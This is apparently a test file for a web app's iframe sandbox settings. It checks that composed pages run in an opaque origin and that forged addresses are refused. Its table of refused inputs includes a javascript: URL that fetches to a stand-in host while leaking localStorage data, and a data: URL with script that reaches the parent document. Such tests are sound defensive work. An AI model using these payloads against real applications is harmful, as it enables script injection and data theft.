/*
 * Checks which address, sandbox and message origin the web frame gets for composed text, for
 * refused addresses, and for pages inside and outside the app's origin. A fixed `location` stands
 * in for the browser's, so that "the app's origin" has a known value in these tests.
 */
import type { WebFrameSource } from './types';
import { frameSettings } from './frameSettings.web';

const APP = 'http://127.0.0.1:8080';

beforeAll(() => {
  // It must be configurable, or the delete after the tests would fail.
  Object.defineProperty(globalThis, 'location', { value: new URL(`${APP}/home`), configurable: true });
});
afterAll(() => {
  delete (globalThis as { location?: unknown }).location;
});

/**
 * Compares whole tokens, since the sandbox value is a list separated by spaces.
 */
const sameOriginAllowed = (sandbox: string) => sandbox.split(' ').includes('allow-same-origin');

describe('how the web frame shows a source', () => {
  it('runs a composed page in an opaque origin whose scripts run, and takes its messages from that origin only', () => {
    const settings = frameSettings({ html: '<p>page</p>', baseUrl: `${APP}/documents/` });
    expect(sameOriginAllowed(settings.sandbox)).toBe(false);
    expect(settings.sandbox.split(' ')).toContain('allow-scripts');
    expect(settings.src).toBeUndefined();
    // The string 'null', not the value: browsers report an opaque origin this way in a message
    // event. Undefined, as in the table below, means no messages are taken.
    expect(settings.messagesFrom).toBe('null');
  });

  // A forged javascript: address reached the frame's src and ran in the app's origin.
  it.each<[string, string]>([
    ['a javascript: address', "javascript:fetch('https://elsewhere.example/'+localStorage.length)"],
    ['a data: address', 'data:text/html,<script>parent.document</script>'],
    ['nothing', ''],
  ])('loads nothing for %s', (_case, uri) => {
    const settings = frameSettings({ uri });
    expect(settings.src).toBeUndefined();
    expect(sameOriginAllowed(settings.sandbox)).toBe(false);
  });

  it.each<[string, WebFrameSource, boolean, string | undefined]>([
    [
      'a site of another origin keeps its own origin; the app takes none of its messages',
      { uri: 'https://www.who.int/x' },
      true,
      undefined,
    ],
    ["the organisation's page of the app's origin is entered", { uri: `${APP}/pages/about?notopnav=1` }, true, APP],
    ['a stored file shown as a page runs opaque', { uri: `${APP}/documents/web/static/page.html` }, false, undefined],
  ])('%s', (_case, source, ownOrigin, messagesFrom) => {
    const settings = frameSettings(source);
    // The expected address goes through `URL` as well, so both sides are compared in normalised
    // form.
    expect(settings.src).toBe('uri' in source ? new URL(source.uri).href : undefined);
    expect(sameOriginAllowed(settings.sandbox)).toBe(ownOrigin);
    expect(settings.messagesFrom).toBe(messagesFrom);
  });
});
